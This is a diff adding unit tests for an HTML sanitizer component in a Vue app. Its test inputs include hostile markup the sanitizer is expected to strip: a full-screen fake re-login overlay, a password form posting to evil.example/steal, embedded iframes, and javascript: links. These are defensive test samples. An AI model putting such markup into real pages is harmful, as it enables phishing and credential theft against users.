@@ -87,6 +87,46 @@ describe('server markup', () => {
     expect(wrapper.html()).toContain('<b>日结</b>')
     expect(wrapper.html()).not.toMatch(/script|onclick|onerror/)
   })
+
+  const overlay = 'position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;background:#fff'
+  it.each([
+    ['a full-screen fixed overlay', `<div style="${overlay}">请重新登录</div>`, '[style*="position"]'],
+    ['an absolutely placed box', '<p style="position: absolute !important; top: 0">置顶</p>', '[style*="position"]'],
+    ['a sticky box', '<p style="position:sticky;top:0">置顶</p>', '[style*="position"]'],
+    ['a form with a password field', '<form action="https://evil.example/steal"><input type="password" name="pwd"><button>登录</button></form>', 'form, input, button'],
+    ['embedded documents', '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x.swf">', 'iframe, object, embed'],
+    ['a style sheet', '<style>.show_load{position:fixed}</style>', 'style'],
+    ['the app\'s own classes', '<div class="van-overlay" id="app">遮罩</div>', '[class], [id]'],
+    ['script links', '<a href="javascript:steal()">点我</a><a href="data:text/html,x">点我</a>', '[href]'],
+  ])('drops %s', (_case, html, hostile) => {
+    const { wrapper } = onPage(SafeHtml, { html })
+    expect(wrapper.element.querySelectorAll(hostile)).toHaveLength(0)
+  })
+
+  it('keeps text formatting, lists, tables, links and pictures, with pictures lazy at their size', () => {
+    const html =
+      '<h3 style="color:red;position:relative">岗位</h3><ul><li>日结</li></ul><table><tr><td colspan="2">时薪</td></tr></table>' +
+      '<a href="https://h5.tavrel.cn/a" target="_blank">详情</a><img src="https://img.example/a.png" width="300" height="200" alt="门店">'
+    const { wrapper } = onPage(SafeHtml, { html })
+    const el = wrapper.element
+    expect(el.querySelector('h3')?.getAttribute('style')).toMatch(/color: red.*position: relative/)
+    expect(el.querySelectorAll('ul li, table td[colspan="2"]')).toHaveLength(2)
+    expect(el.querySelector('a')?.getAttribute('href')).toBe('https://h5.tavrel.cn/a')
+    expect(el.querySelector('a')?.hasAttribute('target')).toBe(false)
+    expect(el.querySelector('img')?.outerHTML).toMatch(/(?=.*width="300")(?=.*height="200")(?=.*loading="lazy")/)
+  })
+
+  it.each([
+    ['a web address', 'https://h5.tavrel.cn/a', 1],
+    ['an app link', 'app:parttime:12', 1],
+    ['an anchor in the text', '#more', 0],
+  ])('opens %s through the page shell and never navigates', async (_case, href, windows) => {
+    const { rt, wrapper } = onPage(SafeHtml, { html: `<p><a href="${href}"><b>查看详情</b></a></p>` })
+    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
+    wrapper.find('b').element.dispatchEvent(click)
+    expect(click.defaultPrevented).toBe(true)
+    expect(rt.windows.slice(2).map((w) => w.pageParam)).toEqual(windows ? [{ url: href, winTitle: '查看详情' }] : [])
+  })
 })
 
 describe('page shell header', () => {
